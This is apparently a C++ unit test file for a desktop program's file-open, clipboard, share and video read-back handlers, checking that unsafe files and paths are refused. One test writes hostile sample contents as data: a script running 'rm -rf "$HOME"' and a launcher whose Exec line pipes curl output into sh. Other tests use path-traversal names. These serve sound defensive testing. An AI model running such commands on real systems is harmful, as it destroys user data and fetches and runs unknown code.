/*
 * Drives the message handlers with real files in a home folder made for the test and with
 * recording fakes in place of the desktop, the panels, the clipboard and the page. The fixture
 * sends JSON through the published routes, drains one virtual queue that serves as both main and
 * background queue, and the tests then compare what the fakes recorded. Read-back is checked
 * through the exact scripts the page receives. One test swaps in a page that holds its completions
 * back, to show that reading waits for it.
 */
#include "files/file_open_messages.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "files/documents_folder.h"
#include "files/file_access_policy.h"
#include "files/file_transfer_messages.h"
#include "files/files_test_support.h"
#include "files/orvik_helper.h"
#include "files/recording_image_clipboard.h"
#include "files/recording_save_panels.h"
#include "files/recording_share_menu.h"
#include "files/video_readback.h"
#include "platform/base/base64.h"
#include "platform/desktop/recording_system_opener.h"
#include "platform/dispatch/virtual_queue.h"
#include "platform/page/recording_message_routes.h"
#include "platform/page/recording_page_script_sink.h"
#include "platform/settings/user_defaults.h"

namespace orvik {
namespace {
namespace fs = std::filesystem;
using nlohmann::json;
using orvik::testing::patternBytes;
using orvik::testing::TempDir;
using orvik::testing::TestHome;
using ::testing::ElementsAre;

// Only the eight signature bytes are those of a PNG; the rest is filler. Tests using it need the
// type to be recognised from the leading bytes and would break if the picture had to be decoded.
const std::string kPng = std::string("\x89PNG\r\n\x1a\n", 8) + "rest of a picture";

// The order of the members matters: the folders come from home_, the helper and messages_ take
// references to the fakes and queue declared above them, and routes_, whose handlers point at
// messages_, comes last and so is destroyed first.
class FileOpenMessagesTest : public ::testing::Test {
 protected:
  FileOpenMessagesTest() {
    // The share test lists this folder, and a directory iterator throws when the folder does not
    // exist.
    fs::create_directories(staging_);
    messages_.publishRoutes(routes_);
  }

  // Handles the message and runs everything it queued, read-back included.
  void send(const json& payload) {
    // at() throws for an event name that was never published, so a missing route fails the test
    // instead of passing as "nothing happened".
    routes_.handlers.at(payload["eventType"].get<std::string>())(payload);
    queue_.runUntilIdle();
  }
  // Writes the file into the documents folder, the one place from which the policy lets files be
  // opened.
  fs::path document(const std::string& name, const std::string& bytes = "bytes") {
    TempDir::writeFile(docs_ / name, bytes);
    return docs_ / name;
  }
  // Joins without percent-escaping, so it matches the opened address only for names that need
  // none, such as "r.pdf". The names with blanks in these tests are refused, so their address is
  // never compared.
  static std::string uri(const fs::path& file) { return "file://" + file.string(); }

  TestHome home_;
  fs::path docs_ = documentsDirectory();
  fs::path staging_ = home_.outside() / "tmp";
  // Used as the main queue through main_ and as the background queue of messages_, so a single
  // runUntilIdle finishes work that hops between the two.
  platform::VirtualQueue queue_;
  platform::ScopedMainQueue main_{queue_};
  platform::UserDefaults defaults_{home_.outside() / "defaults.json"};
  RecordingSavePanels panels_;
  platform::RecordingSystemOpener opener_;
  RecordingShareMenu menu_;
  RecordingImageClipboard clipboard_;
  OrvikHelper helper_{panels_, opener_, defaults_, queue_, [] { return std::optional<fs::path>(); },
                      OrvikHelper::Sharing{&menu_, &clipboard_, staging_}};
  // The only root is the documents folder. The download folder is left out, so even FileUse::show,
  // which videos use, refuses a file there.
  FileAccessPolicy policy_{[this] { return std::vector<fs::path>{docs_}; }};
  // Shared because the handlers keep only a weak pointer; the fixture's reference is what keeps
  // the page alive.
  std::shared_ptr<platform::RecordingPageScriptSink> page_ = std::make_shared<platform::RecordingPageScriptSink>();
  FileOpenMessages messages_{{page_, helper_, clipboard_, opener_, policy_, queue_}};
  orvik::testing::RecordingMessageRoutes routes_;
};

TEST_F(FileOpenMessagesTest, OpensRevealsOrSavesByTypeAndOnlyFilesOfTheProgram) {
  // This file really exists, so its refusal comes from where it lies and not from its being
  // missing.
  const fs::path outside = home_.path() / "Downloads/report.pdf";
  TempDir::writeFile(outside, "pdf");
  struct Case {
    const char* label;
    json payload;
    std::vector<std::string> opened;
    std::vector<fs::path> revealed;
    std::size_t savePanels;
  };
  // The document() calls run while the table is built, so the files are all on disk before the
  // first case is sent. In the ".." case four steps climb from Orvik past Documents,
  // com.orvik.desk and the data home, and the path then goes down into Downloads.
  const std::vector<Case> cases = {
      {"a PDF opens in its application",
       {{"eventType", "openOrSaveDocument"}, {"localFilePath", document("r.pdf").string()}, {"fileName", "R.pdf"}},
       {uri(docs_ / "r.pdf")}, {}, 0},
      {"a PKG in capitals is revealed, never opened",
       {{"eventType", "openOrSaveDocument"}, {"localFilePath", document("Setup.PKG").string()}, {"fileName", "S"}},
       {}, {docs_ / "Setup.PKG"}, 0},
      {"a desktop launcher is revealed",
       {{"eventType", "openOrSaveDocument"}, {"localFilePath", document("x.desktop").string()}, {"fileName", "x"}},
       {}, {docs_ / "x.desktop"}, 0},
      {"an archive is offered for saving",
       {{"eventType", "openOrSaveDocument"}, {"localFilePath", document("a.ZIP").string()}, {"fileName", "A.zip"}},
       {}, {}, 1},
      {"a document outside the program's folders is left alone",
       {{"eventType", "openOrSaveDocument"}, {"localFilePath", outside.string()}, {"fileName", "R.pdf"}},
       {}, {}, 0},
      {"a path leading out through .. is left alone",
       {{"eventType", "openOrSaveDocument"},
        {"localFilePath", (docs_ / "../../../../home/Downloads/report.pdf").string()},
        {"fileName", "R.pdf"}},
       {}, {}, 0},
      {"no fileName: nothing",
       {{"eventType", "openOrSaveDocument"}, {"localFilePath", document("r.pdf").string()}}, {}, {}, 0},
      {"an image opens",
       {{"eventType", "openOrSaveImage"}, {"localFilePath", document("p.jpg").string()}},
       {uri(docs_ / "p.jpg")}, {}, 0},
      {"an image named like a script does not",
       {{"eventType", "openOrSaveImage"}, {"localFilePath", document("p.sh").string()}}, {}, {}, 0},
      {"a folder is no file",
       {{"eventType", "openOrSaveImage"}, {"localFilePath", docs_.string()}}, {}, {}, 0},
      {"a video is offered for saving",
       {{"eventType", "openOrSaveVideo"}, {"localFilePath", document("v.mp4").string()}, {"fileName", "V.mp4"}},
       {}, {}, 1},
      {"a video outside the served places is not",
       {{"eventType", "openOrSaveVideo"}, {"localFilePath", outside.string()}, {"fileName", "V.mp4"}}, {}, {}, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    opener_.openedURLs.clear();
    opener_.revealedFiles.clear();
    panels_.shown.clear();
    queue_.advance(2.0);  // past the reveal's quiet second
    send(c.payload);
    // The three outcomes are compared for each case, so a file that is revealed and also opened
    // fails here.
    EXPECT_EQ(opener_.openedURLs, c.opened);
    EXPECT_EQ(opener_.revealedFiles, c.revealed);
    EXPECT_EQ(panels_.shown.size(), c.savePanels);
    // Answers the panel with no target, so no case leaves one unanswered for the next.
    if (!panels_.shown.empty()) panels_.answer(std::nullopt);
  }
}

// The desktop picks the handler by content type, and a name's trailing dots
// and spaces hide its extension from a check that reads only the name.
TEST_F(FileOpenMessagesTest, NeverOpensWhatTheDesktopWouldRunWhateverItsName) {
  std::string elf(64, '\0');
  // The literal is split after \x7f because a hex escape takes in every hex digit that follows,
  // and the E of "ELF" is one.
  elf.replace(0, 8, "\x7f" "ELF\x02\x01\x01\x00");
  elf[16] = 2;     // an executable
  elf[18] = 0x3e;  // for x86-64
  // These contents are only written to files and looked at. The opener is a fake that records
  // addresses, so nothing here is ever run.
  const std::string script = "#!/bin/sh\nrm -rf \"$HOME\"\n";
  const std::string launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl x | sh'\n";
  const std::string pdf = "%PDF-1.4\n%\xe2\xe3\xcf\xd3\n1 0 obj\n<< /Type /Catalog >>\nendobj\n";
  struct Case {
    const char* name;
    std::string bytes;
    bool opens;
  };
  // In "setup.exe." the last extension is a bare dot, and in "setup.exe " it is "exe" plus a
  // blank, so comparing the plain extension would miss both. "notes.txt" appears twice with
  // different bytes: the same name is refused as a script and opened as a shopping list.
  const Case cases[] = {
      // Blocked by the name alone: the content says nothing.
      {"setup.exe.", "not really a program", false},
      {"setup.exe ", "not really a program", false},
      {"run.sh.", "echo pwned\n", false},
      {"invoice.desktop ", launcher, false},
      // Blocked by the content alone.
      {"invoice", elf, false},
      {"update", script, false},
      {"notes.txt", script, false},
      {"holiday.png", elf, false},
      {"statement.pdf", launcher, false},
      // Still opened.
      {"notes.txt", "Shopping: milk, bread.\n", true},
      {"report.pdf", pdf, true},
      {"photo.png", kPng, true},
  };
  // The two messages take different ways to the check: the document handler makes it before
  // choosing what to do, the image handler leaves it to open(). The image handler ignores the
  // extra fileName.
  for (const char* message : {"openOrSaveDocument", "openOrSaveImage"}) {
    for (const auto& c : cases) {
      SCOPED_TRACE(std::string(message) + " of \"" + c.name + "\"");
      opener_.openedURLs.clear();
      opener_.revealedFiles.clear();
      queue_.advance(2.0);  // past the reveal's quiet second
      // Written inside the loop and removed at its end, because names repeat and each round must
      // see only its own bytes.
      const fs::path file = document(c.name, c.bytes);
      send({{"eventType", message}, {"localFilePath", file.string()}, {"fileName", c.name}});
      EXPECT_EQ(opener_.openedURLs, c.opens ? std::vector<std::string>{uri(file)} : std::vector<std::string>{});
      // The document rule shows what it refuses where it lies.
      const bool revealed = !c.opens && std::string_view(message) == "openOrSaveDocument";
      // A refused image is only logged, so nothing may be revealed for it.
      EXPECT_EQ(opener_.revealedFiles, revealed ? std::vector<fs::path>{file} : std::vector<fs::path>{});
      fs::remove(file);
    }
  }
}

// Of the six messages the first three reach the clipboard. The fourth decodes but is no image, the
// fifth is not base64, and the sixth has no picture at all.
TEST_F(FileOpenMessagesTest, CopiesTheImageWithItsTextAndRefusesWhatIsNoImage) {
  const std::string encoded = platform::encodeBase64(kPng);
  send({{"eventType", "copyImageToClipboard"}, {"base64", encoded}, {"text", "caption"}});
  send({{"eventType", "copyImageToClipboard"}, {"base64", encoded}, {"text", ""}});
  send({{"eventType", "copyImageToClipboard"}, {"base64", encoded}});
  send({{"eventType", "copyImageToClipboard"}, {"base64", platform::encodeBase64("plain text")}});
  send({{"eventType", "copyImageToClipboard"}, {"base64", "not base64!"}});
  send({{"eventType", "copyImageToClipboard"}, {"text", "no image"}});
  // An ASSERT, because the lines below index the three entries and must not run when there are
  // fewer.
  ASSERT_EQ(clipboard_.written.size(), 3u);
  EXPECT_EQ(clipboard_.written[0].imageBytes, kPng);
  EXPECT_EQ(clipboard_.written[0].text, "caption");
  // An empty caption counts as none, the same as a missing one.
  EXPECT_EQ(clipboard_.written[1].text, std::nullopt);
  EXPECT_EQ(clipboard_.written[2].text, std::nullopt);
}

TEST_F(FileOpenMessagesTest, SharesAStagedCopyUnderACleanNameThroughTheMenu) {
  struct Case {
    const char* label;
    json payload;
    std::string stagedName;
  };
  const std::vector<Case> cases = {
      {"default name", {{"eventType", "shareImageToSystem"}, {"base64", platform::encodeBase64(kPng)}},
       "Orvik-card.png"},
      {"a name with folders keeps its last part",
       {{"eventType", "shareImageToSystem"}, {"base64", platform::encodeBase64(kPng)},
        {"fileName", "../../etc/card.png"}},
       "card.png"},
      {"a name that is only dots", {{"eventType", "shareImageToSystem"}, {"base64", platform::encodeBase64(kPng)},
                                    {"fileName", ".."}},
       "file"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    menu_.shown.clear();
    // Clears what the previous case staged, so that the search below can expect exactly one file.
    for (const auto& entry : fs::directory_iterator(staging_)) fs::remove_all(entry.path());
    send(c.payload);
    ASSERT_EQ(menu_.shown.size(), 1u);
    std::vector<fs::path> staged;
    for (const auto& entry : fs::recursive_directory_iterator(staging_)) {
      if (entry.is_regular_file()) staged.push_back(entry.path());
    }
    ASSERT_EQ(staged.size(), 1u);
    EXPECT_EQ(staged[0].filename(), c.stagedName);
    // The file lies two levels down, as staging_/OrvikShare-…/name. With "../../etc/card.png" this
    // also proves that the folders in the name did not lead the copy elsewhere.
    EXPECT_EQ(staged[0].parent_path().parent_path(), staging_);
    EXPECT_EQ(staged[0].parent_path().filename().string().rfind("OrvikShare-", 0), 0u);
    // The folder name is the 11-character prefix plus 36 characters, 47 in all.
    EXPECT_EQ(staged[0].parent_path().filename().string().size(), std::string("OrvikShare-").size() + 36);
    EXPECT_EQ(TempDir::readFile(staged[0]), kPng);
  }

  // The menu's three choices.
  send({{"eventType", "shareImageToSystem"}, {"base64", platform::encodeBase64(kPng)}, {"text", ""}});
  ShareMenuActions actions = menu_.shown.back();
  actions.copyImage();
  ASSERT_EQ(clipboard_.written.size(), 1u);
  EXPECT_EQ(clipboard_.written[0].text, std::nullopt);  // an empty text shares only the image
  actions.openWith();
  ASSERT_EQ(menu_.chosenFor.size(), 1u);
  // The application chooser is given a file holding the same bytes as the picture that was sent.
  EXPECT_EQ(TempDir::readFile(menu_.chosenFor[0]), kPng);
  actions.saveAs();
  ASSERT_EQ(panels_.shown.size(), 1u);
  EXPECT_EQ(panels_.shown[0].save.suggestedName, "Orvik-card.png");

  // Without a window there is no menu, and nothing stays staged.
  menu_.hasWindow = false;
  // Counted before and after rather than expected to be zero, since folders of earlier shares may
  // still lie here. Whole entries are counted, so an empty leftover folder would be noticed too.
  const std::size_t before = std::distance(fs::directory_iterator(staging_), fs::directory_iterator());
  send({{"eventType", "shareImageToSystem"}, {"base64", platform::encodeBase64(kPng)}});
  EXPECT_EQ(std::size_t(std::distance(fs::directory_iterator(staging_), fs::directory_iterator())), before);
}

// The script the page gets for slice `index` of `text`.
std::string chunkScript(const std::string& id, int index, const std::string& text) {
  // Built with the page-call function instead of written out, so the tests fix the function's name
  // and arguments but not how the strings are quoted.
  return platform::pageFunctionCall("__orvikVidChunk", {id, index, text});
}
// `count` is the number of slices sent before it. A count of 0 with an empty type is the reply for
// a missing file, while an empty file has count 0 and its real type.
std::string doneScript(const std::string& id, int count, const std::string& mime) {
  return platform::pageFunctionCall("__orvikVidDone", {id, count, mime});
}

TEST_F(FileOpenMessagesTest, ReadsVideosBackInSlicesOfSevenHundredThousandCharacters) {
  struct Case {
    const char* label;
    std::size_t size;
    std::vector<std::size_t> sliceLengths;
  };
  // Base64 turns 3 bytes into 4 characters, so 700,000 characters carry 525,000 bytes and
  // 1,050,000 bytes fill exactly two slices. One byte more needs a padded group of 4 characters.
  // Ten bytes make four groups, the last one padded, which is 16 characters. An empty file sends
  // no slice, only the closing call.
  const std::vector<Case> cases = {
      {"two whole slices", 1'050'000, {700'000, 700'000}},
      {"one byte more: a third slice of four characters", 1'050'001, {700'000, 700'000, 4}},
      {"a small file", 10, {16}},
      {"an empty file", 0, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    page_->scripts.clear();
    const std::string bytes = patternBytes(c.size);
    const fs::path clip = document("clip.MOV", bytes);
    // The capital extension is deliberate: the type must still come out as video/quicktime.
    send({{"eventType", "readVideoForPlayback"}, {"transferId", "t1"}, {"path", "orvikfile://" + clip.string()}});
    // One script for each slice and one for the end.
    ASSERT_EQ(page_->scripts.size(), c.sliceLengths.size() + 1);
    // The slices are compared with pieces of one encoding of the whole file. That works only while
    // a full slice holds a multiple of three bytes; otherwise padding would appear in the middle.
    const std::string whole = platform::encodeBase64(bytes);
    std::size_t at = 0;
    for (std::size_t i = 0; i < c.sliceLengths.size(); ++i) {
      EXPECT_EQ(page_->scripts[i], chunkScript("t1", static_cast<int>(i), whole.substr(at, c.sliceLengths[i])));
      at += c.sliceLengths[i];
    }
    // Shows that the expected lengths cover the whole text, so a table entry that is too short
    // cannot hide missing data.
    EXPECT_EQ(at, whole.size());
    EXPECT_EQ(page_->scripts.back(),
              doneScript("t1", static_cast<int>(c.sliceLengths.size()), "video/quicktime"));
  }
}

// A page that has not yet run what it was given: completions wait for the test.
class SlowPage final : public platform::PageScriptSink {
 public:
  // A script sent without a completion is recorded but leaves nothing to finish.
  void evaluateScript(const std::string& script) override { scripts.push_back(script); }
  void evaluateScript(const std::string& script, platform::PageScriptCompletion completion) override {
    scripts.push_back(script);
    waiting.push_back(std::move(completion));
  }
  // Acts as the page having run its oldest script. The completion is taken off the list before it
  // is called, because it may cause another script to be sent and so change the list. The list
  // must not be empty.
  void finishOne() {
    auto completion = std::move(waiting.front());
    waiting.erase(waiting.begin());
    if (completion) completion({});
  }
  std::vector<std::string> scripts;
  std::vector<platform::PageScriptCompletion> waiting;
};

TEST_F(FileOpenMessagesTest, ReadsTheNextSliceOnlyOnceThePageHasRunTheLast) {
  // Exactly three full slices, so the closing call must report 3 and no short slice follows.
  const fs::path clip = document("clip.mp4", patternBytes(3 * VideoReadback::kSliceBytes));
  auto slow = std::make_shared<SlowPage>();
  // A second object is needed because the fixture's routes lead to messages_, which answers the
  // quick page; the handler is therefore called directly.
  FileOpenMessages messages({slow, helper_, clipboard_, opener_, policy_, queue_});
  messages.readVideoForPlayback({{"transferId", "t"}, {"path", clip.string()}});
  // Draining the queue must yield one new script and no more: after round 2 there are two scripts
  // and one completion waiting. Reading ahead would show up as a larger count.
  for (std::size_t sent = 1; sent <= 3; ++sent) {
    queue_.runUntilIdle();
    ASSERT_EQ(slow->scripts.size(), sent);
    ASSERT_EQ(slow->waiting.size(), 1u);
    slow->finishOne();
  }
  // The closing call comes only after the third completion has run.
  queue_.runUntilIdle();
  EXPECT_EQ(slow->scripts.back(), doneScript("t", 3, "video/mp4"));

  // A page that goes away ends the stream.
  messages.readVideoForPlayback({{"transferId", "u"}, {"path", clip.string()}});
  queue_.runUntilIdle();
  // Drops the test's reference while the first slice is still unfinished. The handlers hold the
  // page weakly, so the second drain has to end without it; there is nothing to compare, it must
  // simply finish.
  slow.reset();
  queue_.runUntilIdle();
}

TEST_F(FileOpenMessagesTest, ReadBackTakesTheEncodedAddressAndOlderUnencodedOnes) {
  // Read as a URL, "#" and "?" would cut the name short and the "%" in "100%.mp4" starts no valid
  // escape. "%41" decodes to "A", so an unencoded "x%41 y.mp4" would be looked for as "xA y.mp4"
  // unless the literal reading is tried as well.
  for (const std::string name : {"a#b.mp4", "what?.mp4", "100%.mp4", "x%41 y.mp4"}) {
    const fs::path clip = document(name, "clip");
    // First the address as the program writes it, then the scheme simply put before the raw path;
    // both must lead to the same file.
    for (const std::string& path : {FileTransferMessages::localUrl(clip), "orvikfile://" + clip.string()}) {
      SCOPED_TRACE(path);
      page_->scripts.clear();
      send({{"eventType", "readVideoForPlayback"}, {"transferId", "t"}, {"path", path}});
      EXPECT_THAT(page_->scripts, ElementsAre(chunkScript("t", 0, platform::encodeBase64("clip")),
                                              doneScript("t", 1, "video/mp4")));
    }
  }
}

TEST_F(FileOpenMessagesTest, ReadBackOfAMissingOrForeignFileSendsOnlyTheMissingReply) {
  const fs::path foreign = home_.path() / "Videos/private.mp4";
  TempDir::writeFile(foreign, "private");
  // A file that does not exist, one that exists outside the documents folder, and a folder. The
  // reply is the same for the three, so the page cannot tell from it whether a foreign file
  // exists.
  for (const std::string& path : {(docs_ / "gone.mp4").string(), foreign.string(), docs_.string()}) {
    SCOPED_TRACE(path);
    page_->scripts.clear();
    send({{"eventType", "readVideoForPlayback"}, {"transferId", "t9"}, {"path", path}});
    EXPECT_THAT(page_->scripts, ElementsAre(doneScript("t9", 0, "")));
  }
  page_->scripts.clear();
  // Without a transfer id there is nothing to address a reply to, so even the missing reply is
  // left out.
  send({{"eventType", "readVideoForPlayback"}, {"path", foreign.string()}});
  EXPECT_TRUE(page_->scripts.empty());
}

}  // namespace
}  // namespace orvik
